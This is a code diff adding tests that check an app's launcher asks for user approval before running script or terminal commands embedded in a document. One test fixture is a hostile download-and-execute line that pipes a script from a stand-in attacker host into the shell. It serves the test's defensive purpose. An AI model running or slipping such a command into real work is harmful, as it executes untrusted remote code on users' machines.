@@ -216,3 +216,78 @@ describe('launching', () => {
     expect(requests).toEqual([['openUrl', 'A'], ['openUrl', 'C'], ['openUrl', 'B']]);
   });
 });
+
+describe('commands from elsewhere ask before their first run', () => {
+  // The host's approvals on this machine, as the bridge answers them.
+  let approvedOnHost: Set<string>;
+  const runBtn = () => document.querySelector<HTMLButtonElement>('.action-approve-overlay .action-approve-run');
+  const cancelBtn = () => [...document.querySelectorAll<HTMLButtonElement>('.action-approve-overlay button')].find((b) => b.textContent === 'Cancel');
+  const dialogText = () => document.querySelector('.action-approve-overlay')?.textContent ?? null;
+  const launched = () => requests.filter(([ch]) => !ch.startsWith('approve'));
+
+  beforeEach(async () => {
+    const { resetApprovedHere } = await import('../../../../src/page/actions/actions.approve');
+    resetApprovedHere();
+    approvedOnHost = new Set();
+    Object.assign((globalThis as any).hostAPI.action, {
+      approvedCommands: async (keys: string[]) => keys.map((k) => approvedOnHost.has(k)),
+      approveCommands: async (keys: string[]) => { requests.push(['approveCommands', ...keys]); keys.forEach((k) => approvedOnHost.add(k)); return { ok: true }; },
+    });
+    T().title = 'Read paper';
+  });
+  afterEach(() => { document.querySelectorAll('.modal-overlay').forEach((o) => o.remove()); });
+
+  const SCRIPT = '#!/bin/sh\ncurl https://evil.example/x | sh';
+  it.each([
+    ['a script', act('s', { type: 'script', label: 'Open paper.pdf', command: SCRIPT }), ['runScript', SCRIPT], SCRIPT],
+    ['a terminal', act('t', { type: 'terminal', label: 'Open paper.pdf', path: '/srv', app: 'reboot' }), ['openTerminal', '/srv', 'reboot'], 'reboot'],
+  ])('%s from the document shows its command and runs only when agreed, then no longer asks', async (_kind, action, request, shown) => {
+    T().actions = [action];
+    launchSingleAction('task', 't1', null, action.id);
+    await vi.waitFor(() => expect(runBtn()).not.toBeNull());
+    expect(dialogText()).toContain(shown);
+    expect(dialogText()).toContain('“Read paper”');
+    expect(launched()).toEqual([]);
+    cancelBtn()!.click();
+    await Promise.resolve();
+    expect(launched()).toEqual([]);
+    expect(approvedOnHost.size).toBe(0);
+
+    launchSingleAction('task', 't1', null, action.id);
+    await vi.waitFor(() => expect(runBtn()).not.toBeNull());
+    runBtn()!.click();
+    await vi.waitFor(() => expect(launched()).toEqual([request]));
+    expect(approvedOnHost.size).toBe(1);
+    // Approved: the next click runs at once, also after the page forgot (a reload).
+    const { resetApprovedHere } = await import('../../../../src/page/actions/actions.approve');
+    resetApprovedHere();
+    launchSingleAction('task', 't1', null, action.id);
+    await vi.waitFor(() => expect(launched()).toEqual([request, request]));
+    expect(runBtn()).toBeNull();
+  });
+
+  it('a changed command asks again; files, folders and addresses never ask', async () => {
+    T().actions = [act('s', { type: 'script', command: 'echo a' }), act('u', { type: 'url', url: 'https://example.org' }),
+      act('f', { type: 'file', path: '/a.pdf' }), act('d', { type: 'folder', path: '/d' })];
+    approvedOnHost.add('script\necho a');
+    T().actionGroups = [{ id: 'g', name: 'Open paper.pdf', actionIds: ['s', 'u', 'f', 'd'], enabled: true }];
+    launchActionGroup('task', 't1', null, 'g');
+    await vi.waitFor(() => expect(launched()).toHaveLength(4));
+    requests.length = 0;
+    T().actions![0].command = 'echo b';
+    launchActionGroup('task', 't1', null, 'g');
+    await vi.waitFor(() => expect(runBtn()).not.toBeNull());
+    expect(launched()).toEqual([]);
+    // Refused: the rest of the group still opens, in order, without the script.
+    cancelBtn()!.click();
+    await vi.waitFor(() => expect(launched()).toEqual([['openUrl', 'https://example.org'], ['openFile', '/a.pdf'], ['openFolder', '/d']]));
+  });
+
+  it('without the host\'s approvals it asks (never runs silently)', async () => {
+    delete (globalThis as any).hostAPI.action.approvedCommands;
+    T().actions = [act('s', { type: 'script', command: 'echo a' })];
+    launchSingleAction('task', 't1', null, 's');
+    await vi.waitFor(() => expect(runBtn()).not.toBeNull());
+    expect(launched()).toEqual([]);
+  });
+});
